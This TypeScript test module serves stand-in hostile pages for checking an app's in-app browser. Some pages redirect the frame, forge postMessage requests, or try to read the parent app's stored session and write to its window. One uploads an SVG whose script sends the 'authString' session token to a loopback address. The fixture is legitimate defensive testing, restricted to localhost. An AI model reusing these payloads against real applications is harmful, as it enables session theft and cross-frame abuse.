import type { ServerResponse } from "node:http";

/**
 * Pages of test mode that play a page of another site shown inside the app, one that does what
 * the app must survive: it sends its frame elsewhere, posts messages it has no right to, or reaches
 * for the app's storage and window. They are served from the site's origin, never framed on the
 * app's.
 */
export const TEST_PAGES = {
  /** Sends its frame to `to`: `how` = "script", "link" (a tap), "form" (a tap) or "meta" (a refresh). */
  leave: "/standin/test/leave",
  /** Answers 302 to `to`. */
  redirect: "/standin/test/redirect",
  /** A working page that runs no script at all. */
  plain: "/standin/test/plain.html",
  /**
   * Posts the in-app browser's messages to its parent, naming the app's root `home`: a history
   * report of it and, unless `kinds` is "history", requests for its "cash" and "target=site" pages.
   * Writes any answer it gets into #report.
   */
  forge: "/standin/test/forge",
  /**
   * A hostile game: it uploads a drawing with a script and a picture as player `user`'s document
   * scans to the backend at `backend`, reads that player's profile there, and tries the app's
   * storage, writing each outcome into #report ("done" once all are in); its links #open-1,
   * #open-2 ..., one for each `open`, tapped, ask the app to follow those addresses (the page takes
   * part in the in-app browser's messages).
   */
  steal: "/standin/test/steal",
  /**
   * Tries what a page shown inside the app must never manage: it reads the stored session and sets
   * a value on the app's window, writing what it got into #report.
   */
  hostile: "/standin/test/hostile.html",
} as const;

const CHANNEL = "morvena:in-app-browser";

function escapeHtml(text: string): string {
  return text.replace(/[<>&"']/g, (c) => `&#${c.charCodeAt(0)};`);
}

/**
 * A value written into a script element as a JavaScript literal: no "</script>", "<!--" or line
 * separator in it can end the element or the string, whatever the query held.
 */
export function scriptLiteral(value: unknown): string {
  return JSON.stringify(value).replace(
    /[<>&\u2028\u2029]/g,
    (c) => `\\u${c.charCodeAt(0).toString(16).padStart(4, "0")}`,
  );
}

/**
 * Whether an address is one of this machine's (loopback addresses, "localhost" and every name
 * under it), on the web: the only place these pages send the browser.
 */
export function onThisMachine(address: string): boolean {
  let url: URL;
  try {
    url = new URL(address);
  } catch {
    return false;
  }
  const { protocol, hostname } = url;
  if (protocol !== "http:" && protocol !== "https:") return false;
  return (
    hostname === "localhost" ||
    hostname.endsWith(".localhost") ||
    hostname === "[::1]" ||
    /^127\.\d+\.\d+\.\d+$/.test(hostname)
  );
}

function html(title: string, head: string, body: string): string {
  return (
    `<!doctype html><html lang="ru"><head><meta charset="utf-8">` +
    `<meta name="viewport" content="width=device-width, initial-scale=1"><title>${escapeHtml(title)}</title>` +
    `${head}<style>body{margin:0;padding:16px;font-family:sans-serif;background:#fff;color:#1b1d1f}</style>` +
    `</head><body>${body}</body></html>`
  );
}

function leavePage(how: string, to: string): string {
  const target = escapeHtml(to);
  const heading = "<h1>Уходит из рамки</h1>";
  switch (how) {
    case "script":
      return html("script", "", `${heading}<script>location.href = ${scriptLiteral(to)};</script>`);
    case "link":
      return html("link", "", `${heading}<a id="go" href="${target}">Дальше</a>`);
    case "form":
      return html(
        "form",
        "",
        `${heading}<form action="${target}" method="get"><input type="hidden" name="from" value="form">` +
          `<button id="go" type="submit">Отправить</button></form>`,
      );
    default:
      return html("meta", `<meta http-equiv="refresh" content="0;url=${target}">`, heading);
  }
}

function forgePage(home: string, kinds: string): string {
  const messages: Array<Record<string, unknown>> = [{ kind: "history", url: home }];
  if (kinds !== "history")
    messages.push(
      { kind: "navigation-request", id: 1, url: `${home}cash` },
      { kind: "navigation-request", id: 2, url: `${home}rules?target=site` },
    );
  const script =
    `var channel = ${scriptLiteral(CHANNEL)}, messages = ${scriptLiteral(messages)}, report = [];` +
    `addEventListener("message", function (event) { if (event.data && event.data.channel === channel) {` +
    `report.push(JSON.stringify(event.data)); document.getElementById("report").textContent = report.join("\\n"); } });` +
    `function send() { messages.forEach(function (m) { m.channel = channel; parent.postMessage(m, "*"); }); }` +
    `send(); setTimeout(send, 300); setTimeout(send, 1000);` +
    `document.getElementById("sent").textContent = "sent";`;
  return html(
    "forge",
    "",
    `<h1>Подложные сообщения</h1><p id="sent"></p><pre id="report"></pre><script>${script}</script>`,
  );
}

/** What the hostile game uploads: a drawing that would post the session off, and a plain picture. */
const SCRIPTED_SVG =
  '<svg xmlns="http://www.w3.org/2000/svg"><script>new Image().src = "http://127.0.0.1:9/?" + ' +
  "encodeURIComponent(localStorage.getItem('authString'))</script></svg>";
const PNG_BYTES = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0];

function stealPage(backend: string, user: string, open: readonly string[]): string {
  const script =
    `var backend = ${scriptLiteral(backend)}, user = ${scriptLiteral(user)}, report = [];` +
    `function note(line) { report.push(line); document.getElementById("report").textContent = report.join("\\n"); }` +
    `function attempt(name, run) { return Promise.resolve().then(run).then(` +
    `function (value) { note(name + ": " + value); }, function () { note(name + ": blocked"); }); }` +
    `function scans(bytes, type, name) { var form = new FormData(); form.append("qxDocType", "a1");` +
    `form.append("qxINN", "900101300112"); form.append("qxScanFile", new Blob([bytes], { type: type }), name);` +
    `form.append("qxScanFileBack", new Blob([bytes], { type: type }), name); return form; }` +
    `function upload(form) { return fetch(backend + "loaddocmp?qxUserId=" + user, { method: "POST", body: form })` +
    `.then(function (answer) { return answer.status + " " + answer.statusText; }); }` +
    `Promise.all([` +
    `attempt("upload drawing", function () { return upload(scans(${scriptLiteral(SCRIPTED_SVG)}, "image/svg+xml", "scan.svg")); }),` +
    `attempt("upload picture", function () { return upload(scans(new Uint8Array(${scriptLiteral(PNG_BYTES)}), "image/png", "scan.png")); }),` +
    `attempt("profile", function () { return fetch(backend + "srvNew?srv=rProfile&qxLanguage=ru-RU&qxUserId=" + user,` +
    ` { method: "POST" }).then(function (answer) { return answer.text(); }); }),` +
    `attempt("app storage", function () { return parent.localStorage.getItem("authString"); })` +
    `]).then(function () { note("done"); });`;
  return html(
    "steal",
    "",
    `<h1>Игра</h1>${open.map((to, i) => `<p><a id="open-${i + 1}" href="${escapeHtml(to)}">Открыть скан</a></p>`).join("")}` +
      `<pre id="report"></pre>` +
      `<script src="/static/pages/in-app-browser.js"></script><script>${script}</script>`,
  );
}

const HOSTILE_PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>hostile</title></head><body>
<pre id="report"></pre><script>
var report = [];
function attempt(name, run) {
  try { report.push(name + ": " + run()); } catch (error) { report.push(name + ": blocked"); }
}
attempt("own storage", function () { return localStorage.getItem("authString"); });
attempt("app storage", function () { return parent.localStorage.getItem("authString"); });
attempt("app window", function () { parent.hostileValue = "set"; return parent.hostileValue; });
document.getElementById("report").textContent = report.join("\\n");
</script></body></html>`;

const PLAIN_PAGE = html(
  "Страница без скрипта",
  "",
  "<h1>Страница без скрипта</h1><p>Обычная страница другого сайта: она ничего не сообщает приложению.</p>" +
    '<p><a href="#more">Подробнее</a></p><p id="more">Конец страницы.</p>',
);

/** Answers one of the pages above; false for any other path. */
export function answerTestPage(res: ServerResponse, url: URL): boolean {
  const to = url.searchParams.get("to") ?? "";
  const page = (body: string) => {
    res.writeHead(200, { "Content-Type": "text/html; charset=utf-8", "Cache-Control": "no-store" });
    res.end(body);
    return true;
  };
  const leadsOff = () => {
    res.writeHead(400, { "Content-Type": "text/plain; charset=utf-8", "Cache-Control": "no-store" });
    res.end("these pages lead only to addresses of this machine");
    return true;
  };
  switch (url.pathname) {
    case TEST_PAGES.leave:
      if (!onThisMachine(to)) return leadsOff();
      return page(leavePage(url.searchParams.get("how") ?? "", to));
    case TEST_PAGES.redirect:
      if (!onThisMachine(to)) return leadsOff();
      res.writeHead(302, { Location: to, "Cache-Control": "no-store" });
      res.end();
      return true;
    case TEST_PAGES.plain:
      return page(PLAIN_PAGE);
    case TEST_PAGES.hostile:
      return page(HOSTILE_PAGE);
    case TEST_PAGES.forge:
      return page(forgePage(url.searchParams.get("home") ?? "", url.searchParams.get("kinds") ?? ""));
    case TEST_PAGES.steal: {
      const backend = url.searchParams.get("backend") ?? "";
      const open = url.searchParams.getAll("open");
      if (!onThisMachine(backend) || !open.every(onThisMachine)) return leadsOff();
      return page(stealPage(backend, url.searchParams.get("user") ?? "", open));
    }
    default:
      return false;
  }
}
